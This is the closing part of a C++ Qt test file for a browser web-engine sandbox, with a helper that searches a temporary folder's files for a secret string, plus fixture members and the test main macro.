    // Searches the raw bytes of the files below the folder, hidden ones included. It finds the
    // secret only where it stands in one piece as UTF-8, and files that cannot be opened are
    // passed over.
    static bool inDateien(const QString &ordner, const QByteArray &geheim)
    {
        QDirIterator it(ordner, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
        while (it.hasNext()) {
            QFile f(it.next());
            if (f.open(QIODevice::ReadOnly) && f.readAll().contains(geheim))
                return true;
        }
        return false;
    }

    // Has to stay before m_sandbox, which is built with it. Control and site thus share one clock,
    // which makes their times comparable.
    Uhr m_uhr;
    Sandbox m_sandbox{m_uhr};
    QTemporaryDir m_ordner;
    QString m_zertifikat;
    int m_lauf = 0;
};

// The browser views are widgets, so this test needs a full QApplication.
QTEST_MAIN(TstIeKvWebEngine)
#include "tst_ie_kv_webengine.moc"
